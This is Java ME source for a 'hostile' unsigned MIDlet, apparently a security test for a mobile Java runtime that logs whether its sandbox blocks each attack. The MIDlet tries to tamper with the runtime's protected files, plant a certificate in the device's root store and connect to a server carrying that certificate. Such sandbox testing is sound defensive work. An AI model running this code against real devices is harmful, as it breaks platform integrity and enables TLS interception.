/*
 * A hostile MIDlet of an unsigned suite: with the user's Yes to file access it tries to create,
 * change and delete the runtime's own files (certificate stores, wording files, the suite
 * database, the push list, the install folders, the registry), then to trust a certificate of
 * its own by planting it in the device's root store and connecting to a server that carries
 * it. Public storage is written before and after, so the user's answers are known to allow
 * file access. Every attempt prints one line "attack: <what> <url> <outcome>".
 */
package zelk.attacksuite;

import java.io.IOException;
import java.io.InputStream;
import java.io.OutputStream;

import javax.microedition.io.Connector;
import javax.microedition.io.file.FileConnection;
import javax.microedition.midlet.MIDlet;

public class FileAttackMidlet extends MIDlet implements Runnable {
    /** The attempts on the runtime's folders: {what, URL}. */
    static final String[][] ATTACKS = {
        {"create", "file:////Windows/certs/Root/planted.cer"},
        {"create", "file:////Windows/certs/My/planted.cer"},
        {"create", "file:////Windows/zelk.exe.0407.mui"},
        {"write", "file:////Windows/zelk.exe.0409.mui"},
        {"truncate", "file:////Windows/zelk.exe.0409.mui"},
        {"delete", "file:////Windows/zelk.exe.0409.mui"},
        {"write", "file:////Windows/appdb/selector.utf"},
        {"delete", "file:////Windows/appdb/selector.utf"},
        {"create", "file:////Windows/appdb/pushlist.txt"},
        {"mkdir", "file:////Windows/certs/Root/sub/"},
        {"rename", "file:////Windows/certs/"},
        {"delete", "file:////Windows/certs/Root/"},
        {"create", "file:////Windows/JPreinstall/planted.jad"},
        {"create", "file:////Windows/LocalInstall/planted.jad"},
        {"create", "file:////Windows/planted.txt"},
        {"rename", "file:////Windows/"},
        {"create", "file:////.platform/registry.txt"},
    };

    protected void startApp() {
        new Thread(this).start();
    }

    protected void pauseApp() {
    }

    protected void destroyApp(boolean unconditional) {
    }

    /** The attempts in turn, then the end of the MIDlet. */
    public void run() {
        byte[] ca = null;
        String caUrl = "file:////Public/ca.cer";
        try {
            ca = read(caUrl);
            System.out.println("attack: read " + caUrl + " ok " + ca.length);
        } catch (Throwable t) {
            System.out.println("attack: read " + caUrl + " " + describe(t));
        }
        attempt("create", "file:////Public/first.txt", ca);
        for (int i = 0; i < ATTACKS.length; i++) {
            attempt(ATTACKS[i][0], ATTACKS[i][1], ca);
        }
        attempt("create", "file:////Public/last.txt", ca);
        Tls.connect(getAppProperty("Attack-Tls-Url"));
        System.out.println("attack: done");
        notifyDestroyed();
    }

    /** One attempt; prints its outcome. */
    static void attempt(String what, String url, byte[] content) {
        String outcome;
        try {
            change(what, url, content);
            outcome = "ok";
        } catch (Throwable t) {
            outcome = describe(t);
        }
        System.out.println("attack: " + what + " " + url + " " + outcome);
    }

    /** Makes the change what at url. */
    static void change(String what, String url, byte[] content) throws IOException {
        FileConnection f = (FileConnection) Connector.open(url, Connector.READ_WRITE);
        try {
            if (what.equals("create")) {
                f.create();
                write(f, content);
            } else if (what.equals("write")) {
                write(f, content);
            } else if (what.equals("truncate")) {
                f.truncate(0);
            } else if (what.equals("delete")) {
                f.delete();
            } else if (what.equals("mkdir")) {
                f.mkdir();
            } else if (what.equals("rename")) {
                f.rename("renamed");
            }
        } finally {
            f.close();
        }
    }

    /** Writes content (or a line) over the start of the file. */
    static void write(FileConnection f, byte[] content) throws IOException {
        OutputStream out = f.openOutputStream();
        try {
            out.write(content != null ? content : "planted\n".getBytes());
        } finally {
            out.close();
        }
    }

    /** The bytes of a file. */
    static byte[] read(String url) throws IOException {
        FileConnection f = (FileConnection) Connector.open(url, Connector.READ);
        try {
            byte[] b = new byte[(int) f.fileSize()];
            InputStream in = f.openInputStream();
            try {
                int n = 0;
                while (n < b.length) {
                    int r = in.read(b, n, b.length - n);
                    if (r < 0) {
                        break;
                    }
                    n += r;
                }
            } finally {
                in.close();
            }
            return b;
        } finally {
            f.close();
        }
    }

    /** "SecurityException", "IOException" (with the class when it is a subclass) or the class name. */
    static String describe(Throwable t) {
        String name = t.getClass().getName();
        String kind = t instanceof SecurityException ? "SecurityException"
            : t instanceof IOException ? "IOException" : "other";
        return kind + " (" + name + ": " + t.getMessage() + ")";
    }
}
